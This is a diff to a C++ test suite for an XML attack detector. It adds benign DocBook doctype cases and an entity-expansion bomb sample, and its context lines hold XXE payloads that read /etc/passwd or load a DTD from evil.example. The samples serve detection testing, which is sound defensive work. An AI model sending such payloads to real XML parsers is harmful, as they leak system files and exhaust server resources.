@@ -185,6 +185,24 @@ INSTANTIATE_TEST_SUITE_P(
                   "<!DOCTYPE r PUBLIC \"-//W3C//DTD XHTML 1.0//EN\" \"http://www.w3.org/x.dtd\" "
                   "[<!ENTITY % p SYSTEM \"http://evil.example/e.dtd\"> %p;]>",
                   {"xxe_entity", "xxe_entity_chain"}},
+        PhaseCase{"published_doctype_own_entities", javaPhase8XML,
+                  "<!doctype refentry PUBLIC \"-//OASIS//DTD DocBook V4.1//EN\" [\n"
+                  "  <!-- a manual page: `docbook-to-man manpage.sgml > manpage.1' -->\n"
+                  "  <!ENTITY manfirstname \"<firstname>Ada</firstname>\">\n"
+                  "  <!ENTITY mandate \"<date>May 2024</date>\">\n"
+                  "  <!ENTITY mantitle \"&manpackage; User Manual\">\n"
+                  "  <!ENTITY manpackage \"quarn\">\n]>\n<refentry>&mantitle;</refentry>",
+                  {}},
+        // ... as the raw body of a JSON request holds it
+        PhaseCase{"published_doctype_own_entities_in_json", javaPhase8XML,
+                  "{\"body\": \"<!doctype refentry PUBLIC \\\"-//OASIS//DTD DocBook V4.1//EN\\\" [\\n"
+                  "  <!ENTITY manfirstname \\\"Ada\\\">\\n  <!ENTITY mandate \\\"May 2024\\\">\\n"
+                  "  <!ENTITY manpackage \\\"quarn\\\">\\n]>\\n<refentry/>\"}",
+                  {}},
+        PhaseCase{"published_doctype_expansion_bomb", javaPhase8XML,
+                  "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" \"xhtml1-strict.dtd\" [\n"
+                  " <!ENTITY a \"lol\"><!ENTITY b \"&a;&a;&a;&a;\"><!ENTITY c \"&b;&b;&b;&b;\">]><html>&c;</html>",
+                  {"xml_entity_expansion"}},
         PhaseCase{"system_absolute_path", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"/etc/passwd\">", {"xxe_entity"}},
         PhaseCase{"system_traversal", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"../../../etc/passwd\">", {"xxe_entity"}},
         PhaseCase{"system_other_site", javaPhase8XML, "<!DOCTYPE foo SYSTEM \"http://evil.example/x.dtd\"><foo/>",
